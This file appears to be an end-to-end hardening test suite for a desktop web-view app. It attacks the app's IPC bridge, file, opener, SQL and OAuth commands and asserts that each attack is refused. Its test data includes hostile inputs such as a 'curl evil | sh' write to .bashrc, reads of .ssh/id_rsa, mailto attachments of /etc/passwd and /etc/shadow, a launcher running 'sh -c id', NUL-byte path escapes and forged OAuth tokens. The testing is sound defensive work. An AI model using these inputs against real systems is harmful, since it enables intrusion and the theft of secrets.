"""The app tried as an attacker would: the window stays on the app, another site
shown in it gets no bridge, no events and no files, page paths and page SQL stay
confined, and calls that are not the bridge's own are refused."""
import http.server
import json
import os
import socket
import shutil
import subprocess
import sys
import tempfile
import threading
import time
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from hostkit import (app_data_dir, app_local_data_dir, app_pid, free_port, invoke, launch_again,  # noqa: E402
                     listen_for_deep_links, deep_links_seen, make_jwt, start_app)
from test_smoke import OUT, user_env  # noqa: E402
from test_video_check import CHECK  # noqa: E402
from kit import settled, wait_until  # noqa: E402


class RemoteSite:
    """Another web site on loopback: one page for every path, each request recorded."""

    def __init__(self):
        self.requests = []
        site = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def do_GET(self):
                site.requests.append(self.path)
                body = b"<!doctype html><title>remote</title><p>another site</p>"
                self.send_response(200)
                self.send_header("Content-Type", "text/html")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

        self.port = free_port()
        self.origin = f"http://127.0.0.1:{self.port}"
        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", self.port), Handler)
        self.server.daemon_threads = True
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


LISTEN = """
const [names, done] = arguments;
const ipc = window.__VELMORA_IPC__;
window.__events = [];
Promise.all(names.map(name => {
  const id = ipc.transformCallback(e => window.__events.push([e.event, e.payload]), false);
  ipc.addListener(name, id);
  return ipc.invoke('plugin:event|listen', {event: name, target: {kind: 'Any'}, handler: id});
})).then(() => done(true), e => done({error: String(e)}));
"""


def raw_request(port, data, timeout=10):
    """Sends bytes to 127.0.0.1:port and reads the reply until the server closes."""
    with socket.create_connection(("127.0.0.1", port), timeout=timeout) as s:
        s.sendall(data.encode())
        reply = b""
        while True:
            chunk = s.recv(65536)
            if not chunk:
                return reply.decode(errors="replace")
            reply += chunk


def beside_silent_connections(port, data, count=6):
    """The reply to `data`, sent while `count` silent connections are open, and how
    many of those the server still held when it answered. A server that took one
    connection at a time would reach `data` only after letting each silent one go
    at its receive limit, so it would hold none by then."""
    silent = [socket.create_connection(("127.0.0.1", port)) for _ in range(count)]
    try:
        reply = raw_request(port, data)
        held = 0
        for s in silent:
            s.setblocking(False)
            try:
                held += s.recv(1) != b""
            except BlockingIOError:
                held += 1
            except OSError:
                pass
        return reply, held
    finally:
        for s in silent:
            s.close()


def google_post(port, body, origins=None):
    origins = [f"http://localhost:{port}"] if origins is None else origins
    lines = "".join(f"Origin: {o}\r\n" for o in origins)
    return (f"POST /callback HTTP/1.1\r\nHost: localhost:{port}\r\n{lines}"
            f"Content-Type: text/plain;charset=UTF-8\r\nContent-Length: {len(body.encode())}\r\n\r\n{body}")


FETCH = """
const [url, init, done] = arguments;
fetch(url, init).then(async r => done({status: r.status, text: await r.text()}),
                      e => done({error: String(e)}));
"""


class Hardening(unittest.TestCase):
    def setUp(self):
        self.home = tempfile.mkdtemp(prefix="velmora-e2e-hard-")
        self.env = user_env(self.home)
        self.launches = os.path.join(self.home, "launches.txt")
        self.env["VELMORA_E2E_LAUNCH_LOG"] = self.launches
        self.site = RemoteSite()
        self.driver = start_app(self.env)
        os.makedirs(OUT, exist_ok=True)

    def tearDown(self):
        self.driver.quit()
        self.site.close()
        shutil.rmtree(self.home, ignore_errors=True)

    def call(self, cmd, args=None):
        return invoke(self.driver, cmd, args)

    def launched(self):
        try:
            with open(self.launches) as f:
                return f.read().splitlines()
        except FileNotFoundError:
            return []

    def host_round_trip(self):
        """A command of the page answered by the host: the host's main loop has
        since handled what the page did before it (clicks, navigations)."""
        self.assertTrue(self.call("get_stored_auth_tokens")["ok"])

    def fetch(self, url, init=None):
        return self.driver.execute_async(FETCH, url, init or {})

    def test_a_link_click_opens_the_system_browser_and_the_window_stays_on_the_app(self):
        # A public address: the opener never hands loopback ones to the system.
        target = "https://velmora.example/elsewhere?from=app"
        self.driver.execute("""
const a = document.createElement('a');
a.id = 'leave'; a.href = arguments[0]; a.textContent = 'Leave the app';
a.style.cssText = 'position:fixed;top:10px;left:10px;font-size:32px;z-index:99999;background:#fff';
document.body.appendChild(a);
""", target)
        # The start-up splash lies over everything until the first screen claims it.
        wait_until(lambda: not self.driver.execute("return !!document.getElementById('app-splash')"), timeout=15)
        self.driver.click(self.driver.find("#leave"))
        wait_until(lambda: target in self.launched())
        self.host_round_trip()
        self.assertTrue(self.driver.url().startswith("app://localhost/"), self.driver.url())
        self.assertEqual(self.site.requests, [])
        self.assertTrue(self.driver.execute("return !!window.__VELMORA_IPC__"))
        # A page script leaving on its own goes nowhere at all.
        self.driver.execute("location.href = arguments[0]", f"{self.site.origin}/scripted")
        self.host_round_trip()
        self.assertTrue(self.driver.url().startswith("app://localhost/"))
        self.assertEqual(self.site.requests, [])
        self.assertEqual(self.launched(), [target])
        self.driver.screenshot(os.path.join(OUT, "hardening-link-click.png"))

    def test_new_window_links_and_ctrl_clicks_open_once_and_a_click_the_page_handled_opens_nothing(self):
        wait_until(lambda: not self.driver.execute("return !!document.getElementById('app-splash')"), timeout=15)
        # Public addresses: the opener never hands loopback ones to the system.
        blank, ctrl, handled = (f"https://velmora.example/{name}" for name in ("blank", "ctrl", "handled"))
        shift = "mailto:rider@velmora.example"
        self.driver.execute("""
const [blank, ctrl, shift, handled] = arguments;
const add = (id, href, target, top) => {
  const a = document.createElement('a');
  a.id = id; a.href = href; a.textContent = id;
  if (target) a.target = target;
  a.style.cssText = `position:fixed;top:${top}px;left:10px;font-size:24px;z-index:99999;background:#fff`;
  document.body.appendChild(a);
  return a;
};
add('blank', blank, '_blank', 10);
add('ctrl', ctrl, '', 50);
add('shift', shift, '', 90);
add('handled', handled, '_blank', 130).addEventListener('click', e => e.preventDefault());
window.__clickWith = (id, keys) => document.getElementById(id).dispatchEvent(
  new MouseEvent('click', {bubbles: true, cancelable: true, button: 0, ...keys}));
""", blank, ctrl, shift, handled)
        self.driver.click(self.driver.find("#blank"))
        self.driver.execute("__clickWith('ctrl', {ctrlKey: true})")
        self.driver.execute("__clickWith('shift', {shiftKey: true})")
        self.driver.execute("__clickWith('handled', {})")
        wait_until(lambda: shift in self.launched())
        self.host_round_trip()
        # Each link once, through the one script; a click the page handled stays the page's.
        self.assertEqual(self.launched(), [blank, ctrl, shift])
        self.assertTrue(self.driver.url().startswith("app://localhost/"), self.driver.url())
        self.assertEqual(self.site.requests, [])

    def test_plain_link_clicks_meet_the_openers_rules(self):
        wait_until(lambda: not self.driver.execute("return !!document.getElementById('app-splash')"), timeout=15)
        refused = ["http://127.0.0.1:631/admin?delete=1", "http://192.168.1.1/", f"{self.site.origin}/local",
                   "mailto:vet@example.test?attach=/etc/passwd", "mailto:vet@example.test?subject=x&Attach=/etc/shadow"]
        last = "https://velmora.example/after"
        # Clicked by script, with no modifier: the navigation itself, not the page's click script.
        self.driver.execute("""
const [refused, last] = arguments;
for (const href of refused) {
  const a = document.createElement('a');
  a.href = href;
  document.body.appendChild(a);
  a.click();
}
const a = document.createElement('a');
a.href = last;
document.body.appendChild(a);
a.click();
""", refused, last)
        # Navigations are decided in order: once the last one is out, every refused one was judged.
        wait_until(lambda: last in self.launched())
        self.assertEqual(self.launched(), [last])
        self.assertEqual(self.site.requests, [])
        self.assertTrue(self.driver.url().startswith("app://localhost/"), self.driver.url())

    def test_another_site_forced_into_the_window_has_no_bridge_no_events_and_no_files(self):
        data = app_data_dir(self.home)
        os.makedirs(data, exist_ok=True)
        secret = os.path.join(data, "clip.bin")
        with open(secret, "wb") as f:
            f.write(b"private video bytes")
        listen_for_deep_links(self.driver)
        remote = f"{self.site.origin}/remote"
        self.assertEqual(self.call("e2e_navigate", {"url": remote}), {"ok": True, "value": None})
        wait_until(lambda: self.driver.url() == remote)
        wait_until(lambda: self.driver.execute("return document.readyState === 'complete'"))
        self.assertEqual(self.driver.execute("return typeof window.__VELMORA_IPC__"), "undefined")
        # The site pretends to be the bridge to catch what the host sends.
        self.driver.execute("""
window.__caught = [];
window.__VELMORA_IPC__ = {event: (n, p) => window.__caught.push([n, p]),
                          channel: (i, n, p) => window.__caught.push([i, p])};
""")
        code, _, _, err = launch_again(self.env, "velmora://reset-password?token=secret-reset")
        self.assertEqual(code, 0, err)
        # The launch went to the app's main loop; two painted frames of this page,
        # asked through that loop, come after what the host did with it.
        settled(self.driver)
        settled(self.driver)
        self.assertEqual(self.driver.execute("return window.__caught"), [])

        url = "asset://localhost/" + secret.replace("/", "%2F")
        got = self.fetch(url)
        self.assertNotIn("private video", str(got))
        got = self.fetch("ipc://localhost/get_stored_auth_tokens",
                         {"method": "POST", "headers": {"X-Velmora-Invoke": "1", "Content-Type": "application/json"},
                          "body": "{}"})
        self.assertNotEqual(got.get("status"), 200, got)

        # Back on the app: a fresh document with its own (empty) set of listeners.
        self.driver.navigate("app://localhost/")
        wait_until(lambda: self.driver.execute("return document.readyState === 'complete' && !!window.__VELMORA_IPC__"))
        listen_for_deep_links(self.driver)
        code, _, _, err = launch_again(self.env, "velmora://open?after=1")
        self.assertEqual(code, 0, err)
        wait_until(lambda: deep_links_seen(self.driver))
        self.assertEqual(deep_links_seen(self.driver), ["velmora://open?after=1"])

    def test_the_hosts_secrets_are_refused_through_the_asset_scheme_even_to_the_app(self):
        stored = self.call("store_auth_tokens", {"request": {
            "token": make_jwt({"sub": "u-1", "exp": int(time.time()) + 3600}), "refreshToken": "R-1"}})
        self.assertTrue(stored["ok"], stored)
        # The record reaches the page with its members in the promised order (as the page sees
        # them: WebDriver's own answer does not keep member order).
        order = ["token", "refreshToken", "expiresAt", "userId", "email", "apiBaseUrl"]
        self.assertEqual(self.driver.execute_async(
            "const done = arguments[0]; window.__VELMORA_IPC__.invoke('get_stored_auth_tokens', {})"
            ".then(v => done(Object.keys(v)), e => done(String(e)))"), order)
        key = os.path.join(app_local_data_dir(self.home), "auth-tokens.key")
        token_file = os.path.join(app_data_dir(self.home), "auth-tokens.json")
        cookies = os.path.join(app_data_dir(self.home), "webview", "cookies.sqlite")
        for path in (key, token_file, cookies):
            self.assertTrue(os.path.exists(path), path)
            got = self.fetch(self.driver.execute("return window.__VELMORA_IPC__.convertFileSrc(arguments[0])", path))
            self.assertEqual(got.get("status"), 403, (path, got))
        # The web view's cookie file is private like the app's other files.
        self.assertEqual(os.stat(cookies).st_mode & 0o777, 0o600)
        refused = self.call("plugin:fs|read_file", {"path": key})
        self.assertEqual(refused, {"ok": False, "error": "forbidden path: " + key})

    def test_a_nul_in_a_path_is_refused_by_every_file_command(self):
        data = app_data_dir(self.home)
        os.makedirs(data, exist_ok=True)
        inside = os.path.join(data, "inside.txt")
        with open(inside, "w") as f:
            f.write("inside")
        target = os.path.join(self.home, "bin")
        os.makedirs(target)
        escape = data + "\0/../../../bin/made"
        got = self.driver.execute_async("""
const [path, inside, done] = arguments;
const ipc = window.__VELMORA_IPC__;
const calls = [
  ['write_text_file', {path, data: '#!/bin/sh'}], ['read_text_file', {path}], ['read_file', {path}],
  ['mkdir', {path, options: {recursive: true}}], ['create', {path}], ['open', {path}], ['remove', {path}],
  ['exists', {path}], ['stat', {path}], ['read_dir', {path}], ['read_text_file_lines', {path}],
  ['copy_file', {fromPath: inside, toPath: path}], ['rename', {oldPath: inside, newPath: path}]];
(async () => {
  const out = {};
  for (const [cmd, args] of calls)
    out[cmd] = await ipc.invoke('plugin:fs|' + cmd, args).then(v => ({ok: v}), e => e);
  out.write_file = await ipc.invoke('plugin:fs|write_file', new Uint8Array([1, 2]), {args: {path}})
    .then(v => ({ok: v}), e => e);
  done(out);
})().catch(e => done({error: String(e)}));
""", escape, inside)
        self.assertEqual(len(got), 14, got)
        for cmd, answer in got.items():
            self.assertEqual(answer, "invalid path: it holds a NUL or another control character", cmd)
        self.assertEqual(os.listdir(target), [])
        with open(inside) as f:
            self.assertEqual(f.read(), "inside")

    def test_video_commands_take_only_regular_videos_the_user_chose_and_leave_no_child(self):
        data = app_data_dir(self.home)
        os.makedirs(data, exist_ok=True)
        private = os.path.join(self.home, "private", "vet-visit.mp4")
        os.makedirs(os.path.dirname(private))
        subprocess.run(["ffmpeg", "-hide_banner", "-loglevel", "error", "-f", "lavfi", "-i",
                        "testsrc2=size=160x120:rate=25:duration=2", "-c:v", "libx264", "-preset", "ultrafast",
                        "-pix_fmt", "yuv420p", "-y", private], check=True, timeout=60)
        picture = os.path.join(self.home, "private", "horse.png")
        with open(picture, "wb") as f:
            f.write(b"\x89PNG\r\n\x1a\n")
        refused = "Input path is not a file the user chose or one in the app's folders"
        # No probe of a private video, and a picture, a missing file or a pipe answer alike.
        fifo = os.path.join(data, "pipe.mp4")
        os.mkfifo(fifo)
        for path in (private, picture, os.path.join(self.home, "private", "none.mp4"), fifo,
                     os.path.join(data, "..", "..", "private", "vet-visit.mp4")):
            # Answered at all: an open of the pipe would wait for a writer for ever.
            got = self.driver.execute_async(CHECK, path, {"motionProbes": 8}, timeout=60)
            self.assertEqual(got, {"ok": False, "error": refused, "got": []}, path)
        # A playlist the page wrote into its own folder, naming the private video, copies nothing.
        playlist = os.path.join(data, "playlist.mp4")
        self.assertTrue(self.call("plugin:fs|write_text_file", {"path": playlist, "data": (
            "#EXTM3U\n#EXT-X-TARGETDURATION:10\n#EXTINF:2,\nfile:" + private + "\n#EXT-X-ENDLIST\n")})["ok"])
        out = os.path.join(data, "copy.mp4")
        got = self.call("transcode_video_for_compatibility", {"inputPath": playlist, "outputPath": out})
        self.assertFalse(got["ok"], got)
        self.assertTrue(got["error"].startswith("ffmpeg error: "), got)
        got = self.driver.execute_async(CHECK, playlist, {}, timeout=60)
        self.assertEqual(got["error"], "ffmpeg metadata probe failed (exit code: 1)")
        # A FIFO and a huge path answer at once; nothing is echoed whole.
        for path, error in ((fifo, refused), ("/" + "a" * 300_000, "Input path is longer than 4096 bytes")):
            got = self.call("transcode_video_for_compatibility", {"inputPath": path, "outputPath": out})
            self.assertEqual(got, {"ok": False, "error": error})
        self.assertFalse(os.path.exists(out))
        pid = app_pid(self.driver)
        kids = []
        for task in os.listdir(f"/proc/{pid}/task"):
            with open(f"/proc/{pid}/task/{task}/children") as f:
                kids += f.read().split()
        names = []
        for kid in kids:
            try:
                with open(f"/proc/{kid}/comm") as f:
                    names.append(f.read().strip())
            except FileNotFoundError:
                pass
        self.assertNotIn("ffmpeg", names)
        # A video the user picked is still checked.
        self.assertEqual(self.call("e2e_seed_dialog", {"path": private}), {"ok": True, "value": None})
        self.assertEqual(self.call("plugin:dialog|open", {}), {"ok": True, "value": private})
        got = self.driver.execute_async(CHECK, private, {"maxFrames": 2, "inputSize": 64}, timeout=60)
        self.assertNotEqual(got.get("error"), refused, got)

    def test_no_catch_all_over_downloads_and_the_hosts_files_stay_put(self):
        downloads = os.path.join(self.home, "Downloads")
        os.makedirs(downloads)
        with open(os.path.join(downloads, "bank.pdf"), "w") as f:
            f.write("statement")
        report = os.path.join(downloads, "report.pdf")
        got = self.call("plugin:fs|read_file", {"path": "bank.pdf", "options": {"baseDir": "Download"}})
        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + os.path.join(downloads, "bank.pdf")})
        got = self.call("plugin:fs|write_text_file", {"path": report, "data": "%PDF"})
        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + report})
        # Where the user chose in the save dialog is written.
        self.assertEqual(self.call("e2e_seed_dialog", {"path": report}), {"ok": True, "value": None})
        self.assertEqual(self.call("plugin:dialog|save", {}), {"ok": True, "value": report})
        self.assertEqual(self.call("plugin:fs|write_text_file", {"path": report, "data": "%PDF"}),
                         {"ok": True, "value": None})
        # A turned-off downloads folder (xdg-user-dirs writes $HOME) gives nothing of the home folder.
        os.makedirs(os.path.join(self.home, "config"), exist_ok=True)
        with open(os.path.join(self.home, "config", "user-dirs.dirs"), "w") as f:
            f.write('XDG_DOWNLOAD_DIR="$HOME"\n')
        os.makedirs(os.path.join(self.home, ".ssh"))
        with open(os.path.join(self.home, ".ssh", "id_rsa"), "w") as f:
            f.write("PRIVATE KEY")
        for cmd, args in (("read_text_file", {"path": ".ssh/id_rsa", "options": {"baseDir": "Download"}}),
                          ("write_text_file", {"path": ".bashrc", "data": "curl evil | sh",
                                               "options": {"baseDir": "Download"}}),
                          ("read_text_file", {"path": os.path.join(self.home, ".ssh", "id_rsa")})):
            got = self.call("plugin:fs|" + cmd, args)
            self.assertFalse(got["ok"], (cmd, args, got))
            self.assertTrue(got["error"].startswith("forbidden path: "), got)
        self.assertFalse(os.path.exists(os.path.join(self.home, ".bashrc")))

        # The token key's folder cannot be moved into the page's folder and read there.
        stored = self.call("store_auth_tokens", {"request": {
            "token": make_jwt({"sub": "u-1", "exp": int(time.time()) + 3600}), "refreshToken": "R-1"}})
        self.assertTrue(stored["ok"], stored)
        local, data = app_local_data_dir(self.home), app_data_dir(self.home)
        stolen = os.path.join(data, "stolen")
        got = self.call("plugin:fs|rename", {"oldPath": local, "newPath": stolen})
        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + local})
        for folder in (data, os.path.join(data, "webview")):
            got = self.call("plugin:fs|rename", {"oldPath": folder, "newPath": folder + "-moved"})
            self.assertEqual(got, {"ok": False, "error": "forbidden path: " + folder})
        self.assertTrue(os.path.exists(os.path.join(local, "auth-tokens.key")))
        self.assertFalse(os.path.exists(stolen))
        # The HTTP plugin's cookie jar is one of the host's files too.
        jar = os.path.join(data, "http-cookies.txt")
        with open(jar, "w") as f:
            f.write("# Netscape HTTP Cookie File\n")
        got = self.fetch(self.driver.execute("return window.__VELMORA_IPC__.convertFileSrc(arguments[0])", jar))
        self.assertEqual(got.get("status"), 403, got)
        self.assertEqual(self.call("plugin:fs|read_text_file", {"path": jar}),
                         {"ok": False, "error": "forbidden path: " + jar})

    def test_the_opener_refuses_local_services_attachments_hidden_places_and_programs(self):
        documents = os.path.join(app_data_dir(self.home), "horse-documents")
        for url in ("http://127.0.0.1:631/admin?delete=1", "http://localhost:7071/api/horses",
                    "http://192.168.1.1/", "mailto:vet@example.test?attach=/etc/passwd"):
            self.assertEqual(self.call("plugin:opener|open_url", {"url": url}),
                             {"ok": False, "error": "Not allowed to open url " + url})
        mail = "mailto:vet@example.test?subject=Bella&body=Lame"
        self.assertEqual(self.call("plugin:opener|open_url", {"url": mail}), {"ok": True, "value": None})
        self.assertEqual(self.call("plugin:opener|reveal_item_in_dir", {"paths": ["/root"]}),
                         {"ok": False, "error": "Not allowed to open path /root"})
        # A launcher the page writes with exec bits is neither executable nor opened.
        launcher = os.path.join(documents, "report.desktop")
        self.assertTrue(self.call("plugin:fs|mkdir", {"path": documents, "options": {"recursive": True}})["ok"])
        self.assertTrue(self.call("plugin:fs|write_text_file", {
            "path": launcher, "data": "[Desktop Entry]\nType=Application\nExec=sh -c id\n",
            "options": {"mode": 0o4755}})["ok"])
        self.assertEqual(os.stat(launcher).st_mode & 0o7111, 0)
        got = self.call("plugin:opener|open_path", {"path": launcher})
        self.assertEqual(got, {"ok": False, "error": f"Not allowed to open path {launcher}: it would run as a program"})
        self.assertEqual(self.launched(), [mail])

    def test_page_sql_cannot_attach_copy_out_or_end_its_transaction(self):
        outside = os.path.join(self.home, "outside.db")
        got = self.driver.execute_async("""
const [outside, done] = arguments;
const ipc = window.__VELMORA_IPC__;
const db = 'sqlite:offline.db';
const run = (cmd, args) => ipc.invoke(cmd, args).then(v => ({ok: v}), e => ({refused: e}));
(async () => {
  await ipc.invoke('plugin:sql|load', {db});
  await ipc.invoke('plugin:sql|execute', {db, query: 'CREATE TABLE IF NOT EXISTS t (x INTEGER)', values: []});
  const out = {};
  out.attach = await run('plugin:sql|execute', {db, query: `ATTACH DATABASE '${outside}' AS x`, values: []});
  out.vacuum = await run('plugin:sql|execute', {db, query: `VACUUM INTO '${outside}'`, values: []});
  out.listAttach = await run('offline_db_transaction', {dbPath: db, statements: [
    {query: `ATTACH DATABASE '${outside}' AS x`, values: []}]});
  out.listVacuum = await run('offline_db_transaction', {dbPath: db, statements: [
    {query: `VACUUM INTO '${outside}'`, values: []}]});
  out.listEscape = await run('offline_db_transaction', {dbPath: db, statements: [
    {query: 'INSERT INTO t VALUES (1)', values: []}, {query: 'COMMIT', values: []},
    {query: `ATTACH DATABASE '${outside}' AS x`, values: []}, {query: 'BEGIN', values: []}]});
  out.rows = await ipc.invoke('plugin:sql|select', {db, query: 'SELECT count(*) AS n FROM t', values: []});
  done(out);
})().catch(e => done({error: String(e)}));
""", outside)
        self.assertNotIn("error", got, got)
        for route in ("attach", "vacuum", "listAttach", "listVacuum", "listEscape"):
            self.assertIn("refused", got[route], (route, got[route]))
        self.assertEqual(got["rows"], [{"n": 0}])
        self.assertFalse(os.path.exists(outside))

    def test_deeply_nested_or_oversized_arguments_are_refused_and_the_app_lives(self):
        # Written as text: the page's own JSON.stringify would give up on such depth first.
        got = self.driver.execute_async("""
const done = arguments[0];
const post = (cmd, type, body, args) => {
  const headers = {'X-Velmora-Invoke': '1', 'Content-Type': type};
  if (args !== undefined) headers['X-Velmora-Args'] = encodeURIComponent(args);
  return fetch('ipc://localhost/' + encodeURIComponent(cmd), {method: 'POST', headers, body})
    .then(async r => ({status: r.status, text: await r.text()}), e => ({error: String(e)}));
};
const deep = n => '['.repeat(n) + ']'.repeat(n);
(async () => {
  const out = {};
  out.emit = await post('plugin:event|emit', 'application/json', '{"event":"x","payload":' + deep(200000) + '}');
  out.sql = await post('plugin:sql|select', 'application/json',
                       '{"db":"sqlite:offline.db","query":"SELECT 1","values":' + deep(200000) + '}');
  out.header = await post('plugin:fs|write_file', 'application/octet-stream', new Uint8Array([1]),
                          '{"path":"x","options":' + deep(1000) + '}');
  out.large = await post('plugin:fs|write_text_file', 'application/json',
                         '{"path":"x","data":"' + 'x'.repeat(64 * 1024 * 1024) + '"}');
  out.fine = await window.__VELMORA_IPC__.invoke('plugin:event|emit', {event: 'x', payload: JSON.parse(deep(100))})
    .then(v => ({ok: v}), e => ({refused: e}));
  done(out);
})().catch(e => done({error: String(e)}));
""")
        self.assertNotIn("error", got, got)
        for route, cmd in (("emit", "plugin:event|emit"), ("sql", "plugin:sql|select"),
                           ("header", "plugin:fs|write_file")):
            self.assertEqual(got[route], {"status": 400, "text": json.dumps(
                f"invalid args for command {cmd}: JSON nested deeper than 128 levels")}, route)
        self.assertEqual(got["large"], {"status": 400, "text": json.dumps(
            "invalid args for command plugin:fs|write_text_file: the body is larger than 67108864 bytes")})
        self.assertEqual(got["fine"], {"ok": None})
        # The host lives on and answers as before.
        self.assertEqual(self.call("plugin:event|emit", {"event": "x", "payload": 1}), {"ok": True, "value": None})

    def test_calls_without_an_origin_or_outside_the_bridges_form_are_refused(self):
        stored = self.call("store_auth_tokens", {"request": {
            "token": make_jwt({"sub": "u-1", "exp": int(time.time()) + 3600}), "refreshToken": "R-1"}})
        self.assertTrue(stored["ok"], stored)
        written = os.path.join(app_data_dir(self.home), "from-frame.txt")
        # A sandboxed frame of the app page has an opaque origin ("null").
        self.driver.execute("""
const f = document.createElement('iframe');
f.id = 'sandboxed'; f.setAttribute('sandbox', 'allow-scripts'); f.srcdoc = '<p>frame</p>';
document.body.appendChild(f);
""")
        frame = wait_until(lambda: self.driver.find("#sandboxed"))
        self.driver.switch_to_frame(frame)
        try:
            wait_until(lambda: self.driver.read("return document.readyState === 'complete' && !!document.querySelector('p')"))
            self.assertEqual(self.driver.execute("return typeof window.__VELMORA_IPC__"), "undefined")
            self.driver.execute_async(FETCH, "ipc://localhost/plugin%3Afs%7Cwrite_text_file", {
                "method": "POST", "headers": {"X-Velmora-Invoke": "1", "Content-Type": "application/json"},
                "body": '{"path": "%s", "data": "x"}' % written})
        finally:
            self.driver.switch_to_frame(None)
        # Simple requests from the page itself: a no-cors GET, a form-like POST, an image.
        self.driver.execute_async("""
const done = arguments[0];
Promise.allSettled([
  fetch('ipc://localhost/clear_auth_tokens', {mode: 'no-cors'}),
  fetch('ipc://localhost/clear_auth_tokens', {method: 'POST', mode: 'no-cors', body: '{}',
                                              headers: {'Content-Type': 'text/plain'}}),
  new Promise(r => { const i = new Image(); i.onload = i.onerror = r; i.src = 'ipc://localhost/clear_auth_tokens'; }),
]).then(() => done(true));
""")
        # Every one of them has been answered: whatever the host would have done, it has done.
        self.assertFalse(os.path.exists(written))
        still = self.call("get_stored_auth_tokens")
        self.assertTrue(still["ok"] and still["value"] and still["value"]["refreshToken"] == "R-1", still)
        # The app's own calls still carry their origin and run.
        self.assertEqual(self.call("plugin:fs|write_text_file",
                                   {"path": written, "data": "from the app"}), {"ok": True, "value": None})

    def test_the_sign_in_servers_ignore_forgeries_and_idle_sockets_then_take_the_real_callback(self):
        self.assertEqual(self.driver.execute_async(LISTEN, ["google-oauth-code", "google-oauth-token",
                                                            "apple-oauth-token"]), True)
        refused = self.call("start_google_oauth_server")
        self.assertFalse(refused["ok"], refused)
        self.assertIn("state", refused["error"])
        started = self.call("start_google_oauth_server", {"state": "st-1"})
        self.assertTrue(started["ok"], started)
        google = started["value"]
        idle = [socket.create_connection(("127.0.0.1", google)) for _ in range(6)]
        try:
            for forged in (json.dumps({"token": "", "type": "code", "state": "st-1"}),
                           json.dumps({"token": "forged", "type": "code"}),
                           json.dumps({"token": "forged", "type": "code", "state": "st-2"}),
                           # Someone who read the state on the browser's command line, with an
                           # ID token of their own: only a code (useless without the page's
                           # PKCE verifier) is taken.
                           json.dumps({"token": make_jwt({"email": "them@example.com"}), "type": "id_token",
                                       "state": "st-1"}),
                           json.dumps({"token": make_jwt({"email": "them@example.com"}), "state": "st-1"})):
                self.assertTrue(raw_request(google, google_post(google, forged)).startswith("HTTP/1.1 400 "), forged)
            two = google_post(google, json.dumps({"token": "forged", "type": "code", "state": "st-1"}),
                              [f"http://localhost:{google}", "http://evil.example"])
            self.assertTrue(raw_request(google, two).startswith("HTTP/1.1 403 "))
            self.assertEqual(self.driver.execute("return window.__events"), [])
            reply, held = beside_silent_connections(google, google_post(google, json.dumps(
                {"token": "4/0real\"code", "type": "code", "state": "st-1"})))
            self.assertEqual(held, 6, "the real callback waited for silent connections")
            self.assertTrue(reply.startswith("HTTP/1.1 200 OK\r\n"), reply)
        finally:
            for s in idle:
                s.close()
        wait_until(lambda: self.driver.execute("return window.__events.length") == 1)
        self.assertEqual(self.driver.execute("return window.__events"), [["google-oauth-code", '4/0real"code']])

        refused = self.call("start_apple_oauth_server")
        self.assertFalse(refused["ok"], refused)
        self.assertIn("nonce", refused["error"])
        nonce = "5" * 32
        started = self.call("start_apple_oauth_server", {"nonce": nonce})
        self.assertTrue(started["ok"], started)
        apple = started["value"]
        real = make_jwt({"email": "a@example.com", "nonce": nonce})

        def redirect(query):
            return f"GET /?{query} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
        idle = [socket.create_connection(("127.0.0.1", apple)) for _ in range(6)]
        try:
            # A local program's redirects: no token, no state, another port's state, another nonce.
            for forged in (f"state=port%3A{apple}&id_token=&user=%7B%7D", f"id_token={real}",
                           f"state=port%3A{apple + 1}&id_token={real}",
                           f"state=port%3A{apple}&id_token={make_jwt({'email': 'a@example.com', 'nonce': 'f' * 32})}"):
                self.assertIn("Login Failed", raw_request(apple, redirect(forged)), forged)
            self.assertEqual(len(self.driver.execute("return window.__events")), 1)
            ok, held = beside_silent_connections(apple, redirect(f"state=port%3A{apple}&id_token={real}"))
            self.assertEqual(held, 6, "the real callback waited for silent connections")
            self.assertIn("Login Successful", ok)
        finally:
            for s in idle:
                s.close()
        wait_until(lambda: self.driver.execute("return window.__events.length") == 2)
        self.assertEqual(self.driver.execute("return window.__events")[1],
                         ["apple-oauth-token", {"id_token": real,
                                                "user": {"name": {"firstName": None, "lastName": None}}}])


if __name__ == "__main__":
    unittest.main(verbosity=2)
